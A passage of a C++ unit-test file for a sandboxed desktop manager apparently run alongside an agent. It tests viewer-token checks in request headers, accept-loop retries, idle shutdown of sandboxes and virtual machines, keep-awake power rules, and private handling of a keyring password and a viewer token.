  ::close(to_watcher[0]);
  EXPECT_EQ(heard, R"({"id":"1-2","allow":false,"withdrawn":true})" "\n"
                   R"({"id":"1-1","allow":false,"withdrawn":true})" "\n"
                   R"({"id":"1-3","allow":false,"withdrawn":true})" "\n");
}

// The programs an allowed root command installed only on this computer: the list before the
// command is the baseline, the report names what is new, and nothing is reported without a
// baseline or without anything new.
TEST(Root, LocalOnlyProgramsAreReportedOnceAgainstTheBaseline) {
  Events ev;
  std::vector<std::string> records = {"here: vim\nother: x", "here: vim mc\nother: x", "here: vim mc\nother: x"};
  std::size_t read = 0;
  Options o;
  o.program_record = [&] { return records[std::min(read++, records.size() - 1)]; };
  DesktopState d = new_state("t", o);
  report_local_only(d);
  EXPECT_TRUE(ev.kinds("local_only").empty()) << "no baseline yet";
  report_local_only(d);
  auto fresh = ev.kinds("local_only");
  ASSERT_EQ(fresh.size(), 1u);
  EXPECT_EQ(fresh[0]["names"], nlohmann::json::array({"mc"}));
  snapshot_local_only(d);
  report_local_only(d);
  EXPECT_EQ(ev.kinds("local_only").size(), 1u) << "nothing new";
  EXPECT_EQ(installed_programs(d).other, (std::vector<std::string>{"x"}));
}

TEST(Gate, TokenInTheAddressOrTheCookie) {
  const std::string t = "0123abcd";
  EXPECT_TRUE(head_has_token("GET /velk.html?token=0123abcd HTTP/1.1\r\nHost: x\r\n\r\n", t));
  EXPECT_TRUE(head_has_token("GET /websockify?token=0123abcdv HTTP/1.1\r\n\r\n", t));
  EXPECT_TRUE(head_has_token("GET /websockify?x=1&token=0123abcda HTTP/1.1\r\n\r\n", t));
  EXPECT_TRUE(head_has_token("GET /core/rfb.js HTTP/1.1\r\ncookie: a=b; velk_viewer=0123abcd\r\n\r\n", t));
  for (const char* bad : {"GET /velk.html HTTP/1.1\r\n\r\n", "GET /velk.html?token=0123abc HTTP/1.1\r\n\r\n",
                          "GET /velk.html?token=0123abcdx HTTP/1.1\r\n\r\n",
                          "GET /velk.html?token=0123abcdaa HTTP/1.1\r\n\r\n",
                          "GET /x HTTP/1.1\r\nCookie: velk_viewer=nope\r\n\r\n"}) {
    EXPECT_FALSE(head_has_token(bad, t)) << bad;
  }
}

// Out of file handles the pending connection stays queued: the loop waits for a handle before it
// tries again, rather than asking the listener over and over. Interruptions retry at once; a
// listener that failed for good ends the loop.
TEST(Gate, AcceptWaitsForAFreeHandleInsteadOfSpinning) {
  const struct {
    int err;
    int waits;   // waits expected before the connection
    int answer;  // what the loop answers
  } cases[] = {
      {EMFILE, 3, 42}, {ENFILE, 3, 42}, {ENOBUFS, 3, 42}, {ENOMEM, 3, 42},
      {EINTR, 0, 42},  {ECONNABORTED, 0, 42}, {EBADF, 0, -1}, {EINVAL, 0, -1},
  };
  for (const auto& c : cases) {
    int failures = 3, attempts = 0, waits = 0;
    AcceptSteps steps;
    steps.accept = [&] {
      ++attempts;
      if (failures-- > 0) {
        errno = c.err;
        return -1;
      }
      return 42;
    };
    steps.wait_for_handle = [&] { ++waits; };
    EXPECT_EQ(next_connection(steps), c.answer) << c.err;
    EXPECT_EQ(waits, c.waits) << c.err;
    EXPECT_EQ(attempts, c.answer < 0 ? 1 : 4) << c.err;
  }
}

// The keep-awake request asks only a session bus that exists: on a display without one, GIO's
// fallback starts a bus of its own through the display, and that bus outlives the program.
TEST(KeepAwake, AskingWithoutASessionBusStartsNoBusOfItsOwn) {
  util::testing::TempDir home;
  std::filesystem::create_directories(home.path() / "run");
  int display = 700 + static_cast<int>(::getpid() % 200);
  while (std::filesystem::exists(fmt::format("/tmp/.X11-unix/X{}", display))) ++display;
  const std::string log = (home.path() / "xvfb.log").string();
  ASSERT_EQ(std::system(fmt::format("Xvfb :{0} -nolisten tcp >{1} 2>&1 & echo $! > {1}.pid", display, log).c_str()), 0);
  std::string xvfb;
  std::getline(std::ifstream(log + ".pid"), xvfb);
  ASSERT_FALSE(xvfb.empty());
  // Until `done` holds or a generous deadline passes: a busy machine may take its time.
  auto wait_for = [](const std::function<bool()>& done) {
    const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(120);
    while (!done()) {
      if (std::chrono::steady_clock::now() >= until) return false;
      std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
    return true;
  };
  // The X server ends before its folder goes, whatever the test's end.
  struct Ends {
    std::string pid;
    std::function<bool(const std::function<bool()>&)> wait;
    ~Ends() {
      (void)std::system(("kill " + pid + " 2>/dev/null").c_str());
      wait([this] { return !std::filesystem::exists("/proc/" + pid + "/exe"); });
    }
  } ends{xvfb, wait_for};
  const std::string socket = fmt::format("/tmp/.X11-unix/X{}", display);
  ASSERT_TRUE(wait_for([&] { return std::filesystem::exists(socket) || !std::filesystem::exists("/proc/" + xvfb + "/exe"); }));
  ASSERT_TRUE(std::filesystem::exists(socket)) << "Xvfb did not start: " << util::testing::read_file(log);
  std::vector<std::string> started;
  {
    const char* old_bus = std::getenv("DBUS_SESSION_BUS_ADDRESS");
    const std::optional<std::string> kept_bus = old_bus ? std::optional<std::string>(old_bus) : std::nullopt;
    ::unsetenv("DBUS_SESSION_BUS_ADDRESS");
    util::testing::ScopedEnv h("HOME", home.path().string());
    util::testing::ScopedEnv r("XDG_RUNTIME_DIR", (home.path() / "run").string());
    util::testing::ScopedEnv x("DISPLAY", fmt::format(":{}", display));
    Inhibitor inhibitor = session_bus_inhibitor();
    EXPECT_FALSE(inhibitor.hold()) << "no session bus: nothing can hold the machine awake";
    started = util::testing::session_buses_carrying("HOME=" + home.path().string());
    if (kept_bus) ::setenv("DBUS_SESSION_BUS_ADDRESS", kept_bus->c_str(), 1);
  }
  EXPECT_TRUE(started.empty()) << started.size() << " session bus(es) started for the request";
  for (const std::string& pid : started) (void)std::system(("kill -9 " + pid).c_str());
}

TEST(KeepAwake, IdleDesktopStopsAndWorkKeepsItRunning) {
  DesktopState d = new_state("t");
  set_state(d, "running", MessageKey::running);
  std::int64_t now = 10'000;
  int stops = 0, starts = 0;
  AwakeDeps deps;
  deps.now = [&] { return now; };
  deps.stop_desktop = [&] { ++stops; };
  deps.start_desktop = [&] { ++starts; };
  deps.channel_open = [] { return false; };
  deps.last_command = [] { return std::int64_t(0); };
  deps.set_last_command = [](std::int64_t) {};
  deps.process_check = [] { return std::optional<std::string>(); };
  deps.close_channel = [] { return true; };
  bool busy = true;
  deps.agent_busy = [&] { return busy; };
  d.shared->last_use = now - 5000;
  keep_awake_pass(d, deps);
  EXPECT_EQ(stops, 0) << "a busy agent keeps the desktop";
  EXPECT_EQ(d.shared->last_use.load(), now);
  busy = false;
  now += 1199;
  keep_awake_pass(d, deps);
  EXPECT_EQ(stops, 0);
  now += 1;
  keep_awake_pass(d, deps);
  EXPECT_EQ(stops, 1);
  EXPECT_TRUE(d.shared->pending_start.load());
  deps.window_shown = [] { return true; };
  d.shared->viewing = true;
  bool down = true;
  deps.shutting_down = [&] { return down; };
  keep_awake_pass(d, deps);
  EXPECT_EQ(starts, 0) << "nothing starts while the computer shuts down";
  down = false;
  keep_awake_pass(d, deps);
  EXPECT_EQ(starts, 1) << "showing the view starts it again";
  // An idle desktop is left running while the computer shuts down.
  set_state(d, "running", MessageKey::running);
  deps.window_shown = [] { return false; };
  d.shared->viewing = false;
  d.shared->last_use = now - 5000;
  down = true;
  keep_awake_pass(d, deps);
  EXPECT_EQ(stops, 1);
  EXPECT_EQ(d.shared->last_use.load(), now - 5000);
}

TEST(KeepAwake, SandboxRestsOnlyWithoutBusyProcesses) {
  DesktopState d = new_state("t");
  std::int64_t now = 100'000, last = 0;
  int closed = 0;
  std::string ps;
  AwakeDeps deps;
  deps.now = [&] { return now; };
  deps.stop_desktop = [] {};
  deps.start_desktop = [] {};
  deps.channel_open = [] { return true; };
  deps.last_command = [&] { return last; };
  deps.set_last_command = [&](std::int64_t v) { last = v; };
  deps.process_check = [&] { return std::optional<std::string>(ps); };
  deps.close_channel = [&] { ++closed; return true; };
  keep_awake_pass(d, deps);
  EXPECT_EQ(last, now) << "the first pass only starts the count";
  now += 600;
  ps = "bash\ndbus-daemon\nPS_OK\n";
  keep_awake_pass(d, deps);
  EXPECT_EQ(closed, 0) << "bash keeps it awake";
  ps = "dbus-daemon\n\nPS_OK\n";
  const std::string logged = util::testing::capture_stderr([&] { keep_awake_pass(d, deps); });
  EXPECT_EQ(closed, 1);
  EXPECT_NE(logged.find("[VELK][SANDBOX] 10 min unbenutzt: Befehlsleitung geschlossen, die Sandbox darf ruhen"),
            std::string::npos)
      << logged;
  deps.container = [] { return true; };
  keep_awake_pass(d, deps);
  EXPECT_EQ(closed, 1) << "a container is never put to rest";
}

// The session's keyring: its password is made once and kept for this user alone; the session script
// hands it to the keyring daemon through a private file, never on a command line, and leaves the
// bus address where later programs (the browser) find it.
TEST(Session, TheKeyringPasswordIsKeptAndReachesTheSessionPrivately) {
  util::testing::TempDir data;
  const std::string key = keyring_key(data.path());
  ASSERT_EQ(key.size(), 64u);
  EXPECT_EQ(key.find_first_not_of("0123456789abcdef"), std::string::npos);
  EXPECT_EQ(keyring_key(data.path()), key) << "the same keyring opens in every session";
  struct stat st{};
  ASSERT_EQ(::stat((data.path() / "sandbox-keyring.key").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  util::testing::TempDir other;
  EXPECT_NE(keyring_key(other.path()), key);

  SessionInputs in;
  in.keyring_key = key;
  const std::string s = session_script(in);
  EXPECT_NE(s.find("(umask 077; printf '%s' '" + key + "' > $S/keyring-key)"), std::string::npos) << s;
  const auto launch = s.find("dbus-launch");
  ASSERT_NE(launch, std::string::npos);
  const std::string session_line = s.substr(launch, s.find('\n', launch) - launch);
  EXPECT_EQ(session_line.find(key), std::string::npos) << "the password is on no command line";
  EXPECT_NE(session_line.find("gnome-keyring-daemon --unlock --components=secrets < /run/velk-session/keyring-key"),
            std::string::npos);
  EXPECT_NE(session_line.find("> /run/velk-session/bus"), std::string::npos);
  EXPECT_NE(env_prefix().find("export DBUS_SESSION_BUS_ADDRESS=\"$(cat /run/velk-session/bus)\""), std::string::npos);
  in.keyring_key.clear();
  EXPECT_EQ(session_script(in).find("keyring-key)"), std::string::npos);
}

// Local mode hands the viewer token to the relay outside through <data>/vnc_token: the token alone,
// readable by this user only, also over a file that was readable by others.
TEST(Session, LocalModeKeepsTheViewerTokenInTheDataFolder) {
  util::testing::TempDir data;
  const std::string token(48, 'a');
  {
    std::ofstream(data.path() / "vnc_token") << "old";
  }
  std::filesystem::permissions(data.path() / "vnc_token", std::filesystem::perms::all);
  write_viewer_token(data.path(), token);
  std::ifstream in(data.path() / "vnc_token");
  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), token);
  struct stat st{};
  ASSERT_EQ(::stat((data.path() / "vnc_token").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  const std::string logged =
      util::testing::capture_stderr([&] { write_viewer_token(data.path() / "missing", token); });
  EXPECT_NE(logged.find("[VELK][DESKTOP] " + (data.path() / "missing" / "vnc_token").string() + ": "), std::string::npos)
      << logged;
}

// A virtual machine that rests is powered off (and its channel dropped), not only disconnected; one
// whose QEMU does not run is left alone.
TEST(KeepAwake, AnIdleVirtualMachineIsPoweredOff) {
  DesktopState d = new_state("t");
  std::int64_t now = 100'000, last = now - 600;
  int closed = 0, powered_off = 0, dropped = 0;
  bool running = false;
  AwakeDeps deps;
  deps.now = [&] { return now; };
  deps.stop_desktop = [] {};
  deps.start_desktop = [] {};
  deps.vm = [] { return true; };
  deps.vm_running = [&] { return running; };
  deps.channel_open = [] { return false; };
  deps.last_command = [&] { return last; };
  deps.set_last_command = [&](std::int64_t v) { last = v; };
  deps.process_check = [] { return std::optional<std::string>("dbus-daemon\nPS_OK\n"); };
  deps.close_channel = [&] { ++closed; return true; };
  deps.power_off_vm = [&] { ++powered_off; running = false; };
  deps.drop_channel = [&] { ++dropped; };
  keep_awake_pass(d, deps);
  EXPECT_EQ(powered_off, 0) << "a machine that does not run is not powered off";
  running = true;
  const std::string logged = util::testing::capture_stderr([&] { keep_awake_pass(d, deps); });
  EXPECT_EQ(powered_off, 1);
  EXPECT_EQ(dropped, 1);
  EXPECT_EQ(closed, 0) << "the virtual machine is powered off, not only disconnected";
  EXPECT_NE(logged.find("[VELK][SANDBOX] 10 min unbenutzt: VM fährt herunter"), std::string::npos) << logged;
}

TEST(KeepAwake, PowerRuleAndWorker) {
  util::testing::TempDir dir;
  auto put = [&](const char* dev, const char* file, const char* text) {
    std::filesystem::create_directories(dir.path() / dev);
    std::ofstream(dir.path() / dev / file) << text << "\n";
  };
  put("AC", "type", "Mains");
  put("AC", "online", "0");
  put("BAT0", "type", "Battery");
  put("BAT0", "capacity", "19");
  auto p = read_power(dir.path().string());
  EXPECT_TRUE(p.on_battery);
  EXPECT_FALSE(may_keep_awake(p));
  put("AC", "online", "1");
  EXPECT_TRUE(may_keep_awake(read_power(dir.path().string())));
  EXPECT_TRUE(may_keep_awake(read_power((dir.path() / "none").string()))) << "no power status allows it";

  // The worker is the process's own and outlives this test, waking every minute: what its deps
  // call is owned by them, never this test's stack, which a later test reuses.
  struct Counts {
    std::atomic<int> jobs{0}, holds{0}, releases{0};
    std::atomic<bool> enabled{true};
  };
  const auto c = std::make_shared<Counts>();
  set_keep_awake_worker_deps({[c] { return c->jobs.load(); }, [c] { return c->enabled.load(); },
                              [] { return PowerState{}; },
                              Inhibitor{[c] { ++c->holds; return true; }, [c] { ++c->releases; }}});
  c->jobs = 1;
  wake_keep_awake_worker();
  for (int i = 0; i < 6000 && !keep_awake_held(); ++i) std::this_thread::sleep_for(std::chrono::milliseconds(10));
  EXPECT_TRUE(keep_awake_held());
  c->enabled = false;
  wake_keep_awake_worker();
  for (int i = 0; i < 6000 && keep_awake_held(); ++i) std::this_thread::sleep_for(std::chrono::milliseconds(10));
  EXPECT_FALSE(keep_awake_held()) << "with keep_awake off nothing stays held";
  EXPECT_EQ(c->holds.load(), 1);
  EXPECT_EQ(c->releases.load(), 1);
  // What the worker asks after this test is nothing: no job, keep-awake off.
  set_keep_awake_worker_deps({[] { return 0; }, [] { return false; }, [] { return PowerState{}; },
                              Inhibitor{[] { return false; }, [] {}}});
}

}  // namespace
}  // namespace velk::desktop

namespace velk::desktop {
namespace {

// The restart of a broken session is logged in its own words, the problem in the brackets.
TEST(Health, BrokenStreamLogLine) {
  const std::string logged = util::testing::capture_stderr([] { log_stream_broken("NO_VNC, NO_WS"); });
  EXPECT_EQ(logged, "[VELK][DESKTOP] Stream broken (NO_VNC, NO_WS) \xE2\x80\x93 restarting the session\n");
}

}  // namespace
}  // namespace velk::desktop
